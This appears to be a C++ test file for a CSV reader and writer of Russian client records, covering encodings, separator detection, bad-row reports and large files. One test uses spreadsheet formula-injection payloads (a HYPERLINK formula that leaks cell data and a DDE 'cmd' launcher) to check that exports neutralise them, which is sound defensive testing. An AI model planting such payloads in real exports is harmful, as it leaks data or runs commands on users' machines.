// SPDX-License-Identifier: GPL-3.0-or-later
// The CSV reader and writer on small fixtures of every shape a Russian CSV file comes in.
#include "ClientColumns.h"
#include "CsvReader.h"
#include "CsvWriter.h"
#include "RecordsTestSupport.h"

#include <gtest/gtest.h>

#include <iconv.h>

#include <algorithm>
#include <string>
#include <vector>

using namespace std::string_literals;

namespace {

// The UTF-8 text in another encoding, through iconv; the reader's own tables are not used.
std::string Encoded(const std::string& utf8, const char* to) {
    const iconv_t cd = iconv_open(to, "UTF-8");
    // Four bytes for each byte of UTF-8 hold any result: UTF-32 takes four for a character, which
    // is at least one byte here. iconv counts outLeft down, and the unused end is cut off below.
    std::string out(utf8.size() * 4 + 16, '\0');
    // iconv takes a char** for its input but does not write to the text.
    char* in = const_cast<char*>(utf8.data());
    char* at = out.data();
    std::size_t inLeft = utf8.size();
    std::size_t outLeft = out.size();
    EXPECT_NE(iconv(cd, &in, &inLeft, &at, &outLeft), static_cast<std::size_t>(-1)) << to;
    iconv_close(cd);
    out.resize(out.size() - outLeft);
    return out;
}

// UTF-8, as the source file is. The addresses hold commas, which a reading by ';' must leave
// alone.
const std::string kRussianRows = "12;Иванов Иван Иванович;Москва, Тверская 1;100;1999\n"
                                 "7;Петрова Мария Сергеевна;Тула, Ленина 5;200;2004\n"
                                 "3;Сидоров Пётр Ильич;Курск, Садовая 9;300;2011\n";
// The same clients as the table holds them: the texts are in Windows-1251 whatever encoding the
// file came in, so one list serves for each encoding below.
const std::vector<Cells> kRussianCells = {
    {"12", Cp("Иванов Иван Иванович"), Cp("Москва, Тверская 1"), "100", "1999"},
    {"7", Cp("Петрова Мария Сергеевна"), Cp("Тула, Ленина 5"), "200", "2004"},
    {"3", Cp("Сидоров Пётр Ильич"), Cp("Курск, Садовая 9"), "300", "2011"},
};

// Each ';' is replaced, quoted or not, and nothing gets quoted. The text must not hold the new
// separator already: kRussianRows can go through Tabs, but Commas would split its addresses.
std::string Replaced(std::string text, char separator) {
    for (char& c : text) {
        c = c == ';' ? separator : c;
    }
    return text;
}

std::string Commas(std::string text) {
    return Replaced(std::move(text), ',');
}

std::string Tabs(std::string text) {
    return Replaced(std::move(text), '\t');
}

// One file's bytes, what the reader must find out about them, and the rows that must come of it.
struct Shape {
    const char* name;
    std::string bytes;
    CsvEncoding encoding;
    char separator;
    bool header;
    std::vector<Cells> rows;
};

TEST(CsvReaderTest, ReadsEveryShape) {
    const std::string header = "№ Клиента;ФИО Клиента;Почтовые реквизиты;Расчётный счёт;"
                               "Дата заключения договора\r\n";
    // Beyond the encodings, these fix some finer rules. Headings match in any case and order and
    // with spaces around them, and unknown columns are ignored. A quoted field may hold
    // separators, doubled quotes and line breaks. Spaces go from numbers even inside quotes, while
    // a name or an address keeps them. A lone \r also ends a row.
    const Shape shapes[] = {
        {"utf-8 with a mark, ';', header", "\xEF\xBB\xBF" + header + kRussianRows,
         CsvEncoding::Utf8, ';', true, kRussianCells},
        {"windows-1251, ';'", Cp(header + kRussianRows), CsvEncoding::Cp1251, ';', true,
         kRussianCells},
        {"utf-8, ','",
         "1,\"Иванов И.И.\",\"Москва, Тверская 1\",100,1999\n2,Петров,Тула,5,6\n",
         CsvEncoding::Utf8,
         ',',
         false,
         {{"1", Cp("Иванов И.И."), Cp("Москва, Тверская 1"), "100", "1999"},
          {"2", Cp("Петров"), Cp("Тула"), "5", "6"}}},
        // KOI8-R has no "№".
        {"koi8-r", Encoded(kRussianRows, "KOI8-R"), CsvEncoding::Koi8r, ';', false, kRussianCells},
        {"cp866", Encoded(header + kRussianRows, "CP866"), CsvEncoding::Cp866, ';', true,
         kRussianCells},
        {"tab",
         "1\tИванов И.И.\tМосква\t2\t3\n",
         CsvEncoding::Utf8,
         '\t',
         false,
         {{"1", Cp("Иванов И.И."), Cp("Москва"), "2", "3"}}},
        {"quoted separators, quotes and line breaks",
         "1;\"a;b\";\"two\r\nlines\";2;3\n4;\"say \"\"hi\"\"\";\" \";5;6\n",
         CsvEncoding::Utf8,
         ';',
         false,
         {{"1", "a;b", "two\r\nlines", "2", "3"}, {"4", "say \"hi\"", " ", "5", "6"}}},
        {"header by name in another order, extras ignored",
         "Extra,contractDate,ACCOUNT,postaldetails,  ФИО клиента ,number\n"
         "x,1999,100,Тула,Иванов,12\n",
         CsvEncoding::Utf8,
         ',',
         true,
         {{"12", Cp("Иванов"), Cp("Тула"), "100", "1999"}}},
        {"the English interface's headings",
         "contract date;Client No.;Full Name;Postal details;Settlement account\n3;1;a;b;2\n",
         CsvEncoding::Utf8,
         ';',
         true,
         {{"1", "a", "b", "2", "3"}}},
        {"the old misprinted heading of a new list",
         Commas("№ Клиента;ФИО Клиента;Постовые реквизиты;Расчётный счёт;"
                "Дата заключения договора\n1;a;b;2;3\n"),
         CsvEncoding::Utf8,
         ',',
         true,
         {{"1", "a", "b", "2", "3"}}},
        {"spaces around numbers dropped, in texts kept, mixed line ends",
         " 5 ; a ;b ;\" 7 \";8\r\r\n9;c;d;1;2\r",
         CsvEncoding::Utf8,
         ';',
         false,
         {{"5", " a ", "b ", "7", "8"}, {"9", "c", "d", "1", "2"}}},
        {"UTF-16 LE with its mark, tab-separated, as a spreadsheet's Unicode text",
         Encoded("\uFEFF" + Tabs(header + kRussianRows), "UTF-16LE"), CsvEncoding::Utf16, '\t',
         true, kRussianCells},
        {"UTF-16 BE with its mark", Encoded("\uFEFF" + kRussianRows, "UTF-16BE"),
         CsvEncoding::Utf16, ';', false, kRussianCells},
    };
    for (const Shape& shape : shapes) {
        ClientTable rows;
        // The empty options leave encoding, separator and header to be detected, so the three
        // checks after the error test the detection.
        const CsvReport report = ReadCsv(shape.bytes, {}, rows);
        EXPECT_EQ(report.error, std::nullopt) << shape.name;
        EXPECT_EQ(report.encoding, shape.encoding) << shape.name;
        EXPECT_EQ(report.separator, shape.separator) << shape.name;
        EXPECT_EQ(report.header, shape.header) << shape.name;
        EXPECT_EQ(report.badRowCount, 0u) << shape.name;
        EXPECT_EQ(CellsOf(rows), shape.rows) << shape.name;
    }
}

TEST(CsvReaderTest, ReportsEachBadRowAtTheLineItStarts) {
    const std::string bytes = "1;a;b;2;3\n"                 // 1 good
                              "\n"                          // 2 empty, skipped
                              "x;a;b;2;3\n"                 // 3
                              "1;a;b\n"                     // 4
                              "1;\"multi\nline\";b;2;3;4\n" // 5-6
                              "1;" +
                              std::string(100, 'a') +
                              ";b;2;3\n" // 7
                              "1;a;" +
                              std::string(32, 'b') +
                              ";2;3\n"                                // 8
                              "1;日本;b;2;3\n"                        // 9
                              "1;a;b;12345678901234567890;3\n"        // 10
                              "1;a;b;2;2147483648\n"                  // 11
                              "1;\"a\"x;b;2;3\n"                      // 12
                              "1;a\0b;c;2;3\n"                        // 13 (a zero byte)
                              "2;c;d;4;5\n"                           // 14 good
                              ";;\"\";;\n"                            // 15 blank, skipped
                              " ;a;b;2;3\n"                           // 16
                              "3;\"never closed;d;4;5\n6;e;f;7;8\n"s; // 17
    ClientTable rows;
    std::vector<CsvBadRow> seen;
    CsvReadOptions options;
    // The callback gets the bad rows as well as the report, and the two must agree in number.
    options.badRow = [&](const CsvBadRow& row) { seen.push_back(row); };
    const CsvReport report = ReadCsv(bytes, options, rows);
    const std::vector<std::pair<std::uint64_t, std::string>> expected = {
        {3, "Номер клиента должен быть целым числом от 0 до 2147483647."},
        {4, "5 полей ожидалось, найдено 3"},
        // Without a header a sixth field is the БИК; what only format 2 holds is named so.
        {5, "БИК должен состоять из 9 цифр."},
        {7, "ФИО длиннее 99 знаков, нужен формат 2"},
        {8, "почтовые реквизиты длиннее 31 знака, нужен формат 2"},
        {9, "ФИО содержит знаки, которых нет в кодировке файла клиентов."},
        {10, "расчётный счёт больше 2147483647, нужен формат 2"},
        {11, "Дата заключения договора должна быть целым числом от 0 до 2147483647."},
        {12, "знаки после закрывающей кавычки"},
        {13, "нулевой байт в строке"},
        {16, "не указан номер клиента"},
        {17, "незакрытая кавычка"},
    };
    std::vector<std::pair<std::uint64_t, std::string>> reported;
    for (const CsvBadRow& row : report.badRows) {
        reported.emplace_back(row.line, row.reason.Russian());
    }
    EXPECT_EQ(reported, expected);
    EXPECT_EQ(report.badRowCount, expected.size());
    EXPECT_EQ(seen.size(), expected.size());
    EXPECT_EQ(report.blankRowCount, 2u);
    EXPECT_EQ(CellsOf(rows),
              (std::vector<Cells>{{"1", "a", "b", "2", "3"}, {"2", "c", "d", "4", "5"}}));
    ASSERT_TRUE(report.note);
    EXPECT_NE(report.note->Russian().find("20 цифр"), std::string::npos);
}

TEST(CsvReaderTest, HugeRecordsAreBadRowsWithTheirTrueCounts) {
    // 69999 separators make 70000 fields, and the name in the second row is 10 MiB long. The
    // reader must give the true count, and must find the end of each row so that client 2 is still
    // read.
    const std::string bytes = "x" + std::string(69999, ';') + "\n1;" + std::string(10 << 20, 'a') +
                              ";b;2;3\r\n2;c;d;4;5\n";
    ClientTable rows;
    const CsvReport report = ReadCsv(bytes, {}, rows);
    ASSERT_EQ(report.badRows.size(), 2u);
    EXPECT_EQ(report.badRows[0].reason.Russian(), "5 полей ожидалось, найдено 70000");
    EXPECT_EQ(report.badRows[1].line, 2u);
    // Unlike the 100-letter name in the test above, this one is not offered format 2.
    EXPECT_EQ(report.badRows[1].reason.Russian(), "ФИО не может быть длиннее 99 знаков.");
    EXPECT_EQ(CellsOf(rows), (std::vector<Cells>{{"2", "c", "d", "4", "5"}}));
}

// Errors that stop the whole file, where a bad row would only be left out.
TEST(CsvReaderTest, WholeFileErrorsAddNothing) {
    struct Case {
        std::string bytes;
        CsvReadOptions options;
        std::string error;
    };
    CsvReadOptions utf8;
    utf8.encoding = CsvEncoding::Utf8;
    CsvReadOptions forcedHeader;
    forcedHeader.header = CsvHeader::Yes;
    // The first header is recognised by its four known names, so the fifth is missed by name. In
    // the second file the only line beyond ASCII is not UTF-8, which refuses the file. In the
    // third a header is demanded, but its three columns cannot hold a client.
    const Case cases[] = {
        {"number;fullName;postalDetails;account\n1;a;b;2\n",
         {},
         "В строке заголовка нет столбца «Дата заключения договора» (или «contractDate»)."},
        {"1;a;b;2;3\n" + Cp("4;Иванов;b;5;6\n"), utf8, "Файл не в кодировке UTF-8."},
        {"a;b;c\n1;2;3\n", forcedHeader, "В строке заголовка меньше пяти столбцов."},
    };
    for (const Case& c : cases) {
        ClientTable rows;
        const CsvReport report = ReadCsv(c.bytes, c.options, rows);
        EXPECT_EQ(RussianOf(report.error), c.error);
        // The second file starts with a good row, so this also shows that rows read before the
        // error are not left behind.
        EXPECT_EQ(rows.GetRowCount(), 0) << c.error;
    }
}

// A UTF-8 file into which a few rows came in Windows-1251: those rows are bad, never garbled.
TEST(CsvReaderTest, RowsNotInTheFilesUtf8AreBadRows) {
    // The first line with its line end, one client; others holds the remaining two.
    const std::string first = kRussianRows.substr(0, kRussianRows.find('\n') + 1);
    const std::string others = kRussianRows.substr(first.size());
    std::string bytes;
    for (int i = 0; i < 20; ++i) {
        bytes += i == 3 || i == 11 ? Cp(first) : others;
    }
    // Detected without a mark, detected with one, and chosen by the user: the outcome must be the
    // same each time, and the mark must not shift the line numbers.
    for (const auto& [encoding, mark] :
         {std::pair{CsvEncoding::Auto, ""}, std::pair{CsvEncoding::Auto, "\xEF\xBB\xBF"},
          std::pair{CsvEncoding::Utf8, ""}}) {
        CsvReadOptions options;
        options.encoding = encoding;
        ClientTable rows;
        const CsvReport report = ReadCsv(mark + bytes, options, rows);
        EXPECT_EQ(report.encoding, CsvEncoding::Utf8);
        ASSERT_EQ(report.badRows.size(), 2u);
        EXPECT_EQ(report.badRows[0].line, 7u);
        EXPECT_EQ(report.badRows[1].line, 22u);
        EXPECT_EQ(report.badRows[0].reason.Russian(), "не UTF-8 (похоже на Windows-1251)");
        std::vector<Cells> expected;
        for (int i = 0; i < 18; ++i) {
            // Skips the first client, which is in the file only in the wrong encoding.
            expected.insert(expected.end(), kRussianCells.begin() + 1, kRussianCells.end());
        }
        EXPECT_EQ(CellsOf(rows), expected);
    }
}

TEST(CsvReaderTest, OnlyUtf16OfTheUnicodeEncodingsIsRead) {
    struct Case {
        std::string bytes;
        CsvEncoding encoding;
        std::optional<std::string> error;
        std::vector<Cells> rows;
    };
    const std::vector<Cells> one = {{"1", Cp("Иванов"), "b", "2", "3"}};
    const auto refused = [](const char* name) {
        return "Файл в кодировке "s + name +
               ", а её программа не читает: сохраните его в UTF-8 или UTF-16.";
    };
    // The UTF-32 LE mark, FF FE 00 00, begins with the UTF-16 LE mark, FF FE, so it has to be
    // recognised first or the file would be taken for UTF-16. The second case shows that choosing
    // UTF-16 by hand does not get round the refusal.
    const Case cases[] = {
        {Encoded("\uFEFF1;Иванов;b;2;3\n", "UTF-32LE"),
         CsvEncoding::Auto,
         refused("UTF-32 LE"),
         {}},
        {Encoded("\uFEFF1;Иванов;b;2;3\n", "UTF-32BE"),
         CsvEncoding::Utf16,
         refused("UTF-32 BE"),
         {}},
        // No mark: little-endian, as a spreadsheet writes it.
        {Encoded("1;Иванов;b;2;3\n", "UTF-16LE"), CsvEncoding::Utf16, std::nullopt, one},
        {Encoded("\uFEFF1;Иванов;b;2;3\n", "UTF-16BE"), CsvEncoding::Utf16, std::nullopt, one},
    };
    for (const Case& c : cases) {
        CsvReadOptions options;
        options.encoding = c.encoding;
        ClientTable rows;
        const CsvReport report = ReadCsv(c.bytes, options, rows);
        EXPECT_EQ(RussianOf(report.error), c.error);
        EXPECT_EQ(CellsOf(rows), c.rows);
    }
    // A lone surrogate or an odd last byte is no character: its row is bad, the others read.
    const std::string units = Encoded("\uFEFF1;a;b;2;3\n4;", "UTF-16LE") + "\x00\xD8"s +
                              Encoded(";c;5;6\n7;d;e;8;9\n1;a", "UTF-16LE") + "x";
    ClientTable rows;
    const CsvReport report = ReadCsv(units, {}, rows);
    // The row of client 4 with the lone surrogate and the last row with the odd byte. Client 7
    // between them must be read, so decoding goes on after a bad unit.
    EXPECT_EQ(report.badRowCount, 2u);
    EXPECT_EQ(CellsOf(rows),
              (std::vector<Cells>{{"1", "a", "b", "2", "3"}, {"7", "d", "e", "8", "9"}}));
}

TEST(CsvReaderTest, ForcedHeaderChoices) {
    // Six columns whose names mean nothing to the reader. Under this header the sixth field is an
    // extra; without a header it would be read as the БИК.
    const std::string bytes = "a;b;c;d;e;f\n1;x;y;2;3;extra\n";
    CsvReadOptions options;
    options.header = CsvHeader::Yes;
    ClientTable rows;
    // Unknown names: the columns go by position, and a row has as many fields as the header.
    EXPECT_EQ(ReadCsv(bytes, options, rows).badRowCount, 0u);
    EXPECT_EQ(CellsOf(rows), (std::vector<Cells>{{"1", "x", "y", "2", "3"}}));

    // Known names read as a client when the user says there is no header.
    options.header = CsvHeader::No;
    ClientTable none;
    const CsvReport report =
        ReadCsv("number;fullName;postalDetails;account;contractDate\n1;a;b;2;3\n", options, none);
    EXPECT_FALSE(report.header);
    ASSERT_EQ(report.badRows.size(), 1u);
    // The heading is now a row like the others, and "number" is no client number. The row after it
    // is still added.
    EXPECT_EQ(report.badRows[0].line, 1u);
    EXPECT_EQ(none.GetRowCount(), 1);
}

TEST(CsvReaderTest, SeparatorIsTheOneMostRecordsAgreeOn) {
    struct Case {
        std::string bytes;
        char separator;
    };
    // Agreement among the records does not settle each case: the tab-separated row with "Мира 1"
    // splits into 3 fields at its commas and 5 at its tabs, and five is what a client has. With no
    // separator in the text at all the answer is ';'.
    const Case cases[] = {
        {"1,\"a;b;c;d\",x,2,3\n4,\"e;f\",y,5,6\n", ','}, // quotes honoured
        {"1;a,b;c;2;3\n", ';'},                          // a tie goes to ';'
        // A tie between two and five fields goes to the five of a client's row.
        {"1\tИванов, Иван\tОмск, Мира 1\t2\t3\n", '\t'},
        {"1,Иванов; Иван,Омск; Мира 1,2,3\n4,a;b,c;d,5,6\n", ','},
        {";;;;\n;;;;\n1\ta,b\tc\t2\t3\n", '\t'}, // blank rows count for none
        {"1\ta\tb\t2\t3\n", '\t'},
        {"nothing to split\n", ';'},
    };
    for (const Case& c : cases) {
        ClientTable rows;
        EXPECT_EQ(ReadCsv(c.bytes, {}, rows).separator, c.separator) << c.bytes;
    }
}

TEST(CsvReaderTest, CancelledReadingKeepsNoRows) {
    std::string bytes;
    // Enough rows for the progress to be called more than once before the end.
    for (int i = 0; i < 40000; ++i) {
        bytes += "1;a;b;2;3\n";
    }
    CsvReadOptions options;
    int calls = 0;
    options.progress = [&](std::size_t done, std::size_t total) {
        EXPECT_LE(done, total);
        // The first call lets the reading go on and the second stops it, so some of the file has
        // been worked through by then.
        return ++calls < 2;
    };
    ClientTable rows;
    const CsvReport report = ReadCsv(bytes, options, rows);
    EXPECT_TRUE(report.cancelled);
    // The rows read before the cancel are dropped too: the caller gets the whole file or nothing.
    EXPECT_EQ(rows.GetRowCount(), 0);
}

// Pasted text is UTF-8, separated by tabs from a spreadsheet or by commas from elsewhere.
TEST(CsvReaderTest, PastedTextReadsTabsAndCommas) {
    CsvReadOptions utf8;
    utf8.encoding = CsvEncoding::Utf8;
    ClientTable rows;
    // The last row has no line end, as text copied from elsewhere often has none, and must be read
    // all the same.
    EXPECT_EQ(ReadCsv("1\tИванов\tb\t2\t3\n4\tc\td\t5\t6", utf8, rows).separator, '\t');
    ClientTable commas;
    EXPECT_EQ(ReadCsv("1,\"a,b\",c,2,3\r\n", utf8, commas).badRowCount, 0u);
    EXPECT_EQ(CellsOf(rows),
              (std::vector<Cells>{{"1", Cp("Иванов"), "b", "2", "3"}, {"4", "c", "d", "5", "6"}}));
    EXPECT_EQ(CellsOf(commas), (std::vector<Cells>{{"1", "a,b", "c", "2", "3"}}));
}

TEST(CsvReaderTest, FieldCountReasonFollowsRussianGrammar) {
    // The noun follows the number expected, not the number found: поле after 1, поля after 3,
    // полей after 5. 12 takes полей although it ends in 2, while 22 takes поля.
    EXPECT_EQ(FieldCountReason(5, 3).Russian(), "5 полей ожидалось, найдено 3");
    EXPECT_EQ(FieldCountReason(1, 0).Russian(), "1 поле ожидалось, найдено 0");
    EXPECT_EQ(FieldCountReason(3, 1).Russian(), "3 поля ожидалось, найдено 1");
    EXPECT_EQ(FieldCountReason(12, 5).Russian(), "12 полей ожидалось, найдено 5");
    EXPECT_EQ(FieldCountReason(22, 5).Russian(), "22 поля ожидалось, найдено 5");
}

// Three clients that between them hold each character the writer must quote: the three separators,
// the quote itself and a line break.
class CsvWriterTest : public testing::Test {
protected:
    void SetUp() override {
        AppendRows(m_table, {{"12", Cp("Иванов И.И."), Cp("ул. Ленина; 5"), "100", "1999"},
                             {"0", "say \"hi\"", "two\r\nlines", "0", "0"},
                             {"7", "a,b", "tab\there", "5", "6"}});
    }

    ClientTable m_table;
};

TEST_F(CsvWriterTest, QuotesEveryTextASpreadsheetWouldSplitAndEndsLinesInCrLf) {
    // The list in braces gives the rows to write, in the order to write them. The empty options
    // mean UTF-8 with its mark, ';' and a header, as the expected text shows.
    const std::string text = CsvText(m_table, &kClientHeadings, {0, 1, 2}, {});
    // "a,b" and the text with a tab are quoted although the separator is ';', so a program that
    // splits at another separator keeps them whole. The line break inside a text is written as it
    // is.
    EXPECT_EQ(text, "\xEF\xBB\xBF№ Клиента;ФИО Клиента;Почтовые реквизиты;Расчётный счёт;"
                    "Дата заключения договора\r\n"
                    "12;Иванов И.И.;\"ул. Ленина; 5\";100;1999\r\n"
                    "0;\"say \"\"hi\"\"\";\"two\r\nlines\";0;0\r\n"
                    "7;\"a,b\";\"tab\there\";5;6\r\n");
    CsvWriteOptions tsv;
    tsv.encoding = CsvOutEncoding::Utf8;
    tsv.separator = '\t';
    tsv.header = false;
    // Rows 2 and 0 come out in that order, not in the table's, and row 1 is left out.
    EXPECT_EQ(
        CsvText(m_table, &kClientHeadings, {2, 0}, tsv),
        "7\t\"a,b\"\t\"tab\there\"\t5\t6\r\n12\tИванов И.И.\t\"ул. Ленина; 5\"\t100\t1999\r\n");
    // Copied from the options above, so the encoding is the only difference.
    CsvWriteOptions cp1251 = tsv;
    cp1251.encoding = CsvOutEncoding::Cp1251;
    EXPECT_EQ(CsvText(m_table, &kClientHeadings, {0}, cp1251),
              Cp("12\tИванов И.И.\t\"ул. Ленина; 5\"\t100\t1999\r\n"));
}

TEST_F(CsvWriterTest, RoundTripsForEveryOption) {
    // 3 encodings, 3 separators and 2 header choices: 18 files.
    for (const CsvOutEncoding encoding :
         {CsvOutEncoding::Utf8WithMark, CsvOutEncoding::Utf8, CsvOutEncoding::Cp1251}) {
        for (const char separator : {';', ',', '\t'}) {
            for (const bool header : {true, false}) {
                CsvWriteOptions options;
                options.encoding = encoding;
                options.separator = separator;
                options.header = header;
                const std::string text = CsvText(m_table, &kClientHeadings, {0, 1, 2}, options);
                ClientTable rows;
                // Nothing about the options is passed on: the reader must find the separator and
                // the header from the written text alone.
                const CsvReport report = ReadCsv(text, {}, rows);
                const std::string what = std::to_string(static_cast<int>(encoding)) + " '" +
                                         separator + "' " + (header ? "header" : "");
                EXPECT_EQ(report.header, header) << what;
                EXPECT_EQ(report.separator, separator) << what;
                EXPECT_EQ(report.badRowCount, 0u) << what;
                EXPECT_EQ(CellsOf(rows), CellsOf(m_table)) << what;
            }
        }
    }
}

// Cells a spreadsheet would run as formulas go out behind an apostrophe unless kept, and read
// back as they were; numbers never get one.
TEST_F(CsvWriterTest, FormulaTextsGoOutAsTextAndReadBackAsTheyWere) {
    struct Case {
        Cells cells;
        std::string line; // as exported
        std::string kept; // with the formulas kept
    };
    // The first character decides: =, +, -, @, a tab or a carriage return gets an apostrophe,
    // while a=b does not. A text that already starts with an apostrophe gets one more, so that
    // taking one off gives the text back: 'quoted goes out as ''quoted. The quoting comes after
    // that, around the apostrophe.
    const Case cases[] = {
        {{"1", "=HYPERLINK(\"http://x?d=\"&A1)", "@SUM(A1)", "2", "3"},
         "1;\"'=HYPERLINK(\"\"http://x?d=\"\"&A1)\";'@SUM(A1);2;3\r\n",
         "1;\"=HYPERLINK(\"\"http://x?d=\"\"&A1)\";@SUM(A1);2;3\r\n"},
        {{"0", "+cmd|' /C calc'!A0", "-1", "0", "6"},
         "0;'+cmd|' /C calc'!A0;'-1;0;6\r\n",
         "0;+cmd|' /C calc'!A0;-1;0;6\r\n"},
        {{"7", "'quoted", "\tTab", "8", "9"},
         "7;''quoted;\"'\tTab\";8;9\r\n",
         "7;'quoted;\"\tTab\";8;9\r\n"},
        {{"7", "\rCR", "a=b", "8", "9"}, "7;\"'\rCR\";a=b;8;9\r\n", "7;\"\rCR\";a=b;8;9\r\n"},
        {{"1", "'a", "''", "2", "3"}, "1;''a;''';2;3\r\n", "1;'a;'';2;3\r\n"},
    };
    for (const Case& c : cases) {
        ClientTable table;
        AppendRows(table, {c.cells});
        CsvWriteOptions options;
        options.encoding = CsvOutEncoding::Utf8;
        options.header = false;
        // No headings are needed when the header is off, so the pointer may be null.
        const std::string written = CsvText(table, nullptr, {0}, options);
        EXPECT_EQ(written, c.line);
        ClientTable rows;
        // The reader takes the apostrophe off by itself; its options say nothing of it.
        EXPECT_EQ(ReadCsv(written, {}, rows).badRowCount, 0u) << written;
        EXPECT_EQ(CellsOf(rows), std::vector<Cells>{c.cells}) << written;
        options.protectFormulas = false;
        EXPECT_EQ(CsvText(table, nullptr, {0}, options), c.kept);
    }
}

TEST_F(CsvWriterTest, CancelAndRefusalStopTheWriting) {
    // Enough rows for the writer to ask for progress before it is done.
    for (int i = 0; i < 20000; ++i) {
        m_table.AppendRow({"1", "a", "b", "2", "3"});
    }
    CsvWriteOptions options;
    // False at the first call stops the writing, though the output takes everything it is given.
    options.progress = [](std::size_t, std::size_t) { return false; };
    EXPECT_EQ(WriteCsv(m_table, &kClientHeadings, options, [](std::string_view) { return true; }),
              CsvWriteResult::Cancelled);
    // Here the output refuses the bytes and no progress is set. The two ways to stop give
    // different results, so a caller can tell a person's cancel from a failed write.
    EXPECT_EQ(WriteCsv(m_table, &kClientHeadings, {}, [](std::string_view) { return false; }),
              CsvWriteResult::Refused);
}

// Files of a few megabytes are written a block of rows and read a part of the file per thread;
// what comes out must still be every row in file order, and every bad row at its own line, also
// when a part of the file starts inside a quoted line break.
struct BigCsv {
    std::string text;
    std::vector<Cells> rows;
    // The lines, counted from 1, at which the rows with too few fields start.
    std::vector<std::uint64_t> badLines;
};

// Builds the file's text and, alongside it, what a correct reading must give, so the expected
// result does not depend on the reader.
BigCsv MakeBigCsv(int count, bool lineBreaksInTexts, const std::vector<int>& badRows) {
    BigCsv csv;
    std::uint64_t line = 1;
    for (int i = 0; i < count; ++i) {
        if (std::find(badRows.begin(), badRows.end(), i) != badRows.end()) {
            csv.text += std::to_string(i) + ";only two\n";
            // Noted before it is moved on: a bad row takes one line, also in a file whose other
            // rows take two.
            csv.badLines.push_back(line++);
            continue;
        }
        const std::string name = Cp("Иванов Иван Иванович, ") + std::to_string(i);
        const std::string postal = lineBreaksInTexts ? "a\nb; " + std::to_string(i % 1000) : "c";
        // The quotes go into the file only; the cell expected below is the text without them. They
        // are needed because that text holds both a line break and a ';'.
        csv.text += std::to_string(i) + ";" + name + ";" +
                    (lineBreaksInTexts ? "\"" + postal + "\"" : postal) + ";" +
                    std::to_string(i * 3) + ";2001\n";
        csv.rows.push_back({std::to_string(i), name, postal, std::to_string(i * 3), "2001"});
        line += lineBreaksInTexts ? 2 : 1;
    }
    return csv;
}

TEST(CsvBigFileTest, ReadsEveryRowInOrderAndEachBadRowAtItsLine) {
    struct Case {
        bool lineBreaksInTexts;
        std::vector<int> badRows;
    };
    const Case cases[] = {{false, {}}, {true, {}}, {false, {1, 35001, 49998}}, {true, {30000}}};
    for (const Case& c : cases) {
        const BigCsv csv = MakeBigCsv(50000, c.lineBreaksInTexts, c.badRows);
        CsvReadOptions options;
        // The names are in Windows-1251. Naming it keeps the detection of the encoding out of this
        // test.
        options.encoding = CsvEncoding::Cp1251;
        std::vector<std::uint64_t> reported;
        // The list grows here without a lock and is compared in order, so the callback must be
        // called by one thread at a time and in file order, however the parts are shared out.
        options.badRow = [&](const CsvBadRow& row) { reported.push_back(row.line); };
        ClientTable rows;
        const CsvReport report = ReadCsv(csv.text, options, rows);
        const std::string what =
            std::to_string(c.lineBreaksInTexts) + " " + std::to_string(c.badRows.size());
        EXPECT_EQ(reported, csv.badLines) << what;
        // Stops here on a difference in size, as the loop below indexes one list by the length of
        // the other.
        ASSERT_EQ(report.badRows.size(), csv.badLines.size()) << what;
        for (std::size_t i = 0; i < csv.badLines.size(); ++i) {
            EXPECT_EQ(report.badRows[i].line, csv.badLines[i]) << what;
        }
        // The rows are compared in order, so one lost, doubled or swapped where two parts meet
        // fails the test.
        EXPECT_TRUE(CellsOf(rows) == csv.rows) << what;
    }
}

TEST(CsvBigFileTest, WritesEveryRowInOrderAndReadsItBack) {
    ClientTable table;
    for (int i = 0; i < 50000; ++i) {
        // Quotes, commas and line breaks come at different intervals, every third and every fifth
        // row, so the blocks differ and a row put in the wrong place shows.
        table.AppendRow({std::to_string(i), i % 3 ? Cp("Пётр ") + std::to_string(i) : "say \"hi\"",
                         i % 5 ? "two\r\nlines" : "a,b", std::to_string(i), "1999"});
    }
    std::string text;
    std::size_t lastDone = 0;
    CsvWriteOptions options;
    options.progress = [&](std::size_t done, std::size_t total) {
        // The count of rows done must grow with each call, even when the blocks are made by
        // several threads.
        EXPECT_GT(done, lastDone);
        EXPECT_LE(done, total);
        lastDone = done;
        return true;
    };
    ASSERT_EQ(WriteCsv(table, &kClientHeadings, options,
                       [&](std::string_view bytes) {
                           // The pieces are appended as they come, so the writer has to hand over
                           // its blocks in the table's order.
                           text += bytes;
                           return true;
                       }),
              CsvWriteResult::Written);
    // The last call reports all the rows, and the header is not counted as one.
    EXPECT_EQ(lastDone, 50000u);
    ClientTable rows;
    const CsvReport report = ReadCsv(text, {}, rows);
    EXPECT_EQ(report.badRowCount, 0u);
    EXPECT_TRUE(report.header);
    // Covers the order of the rows and the line breaks inside texts, which must come back as \r\n.
    EXPECT_TRUE(CellsOf(rows) == CellsOf(table));
}

} // namespace
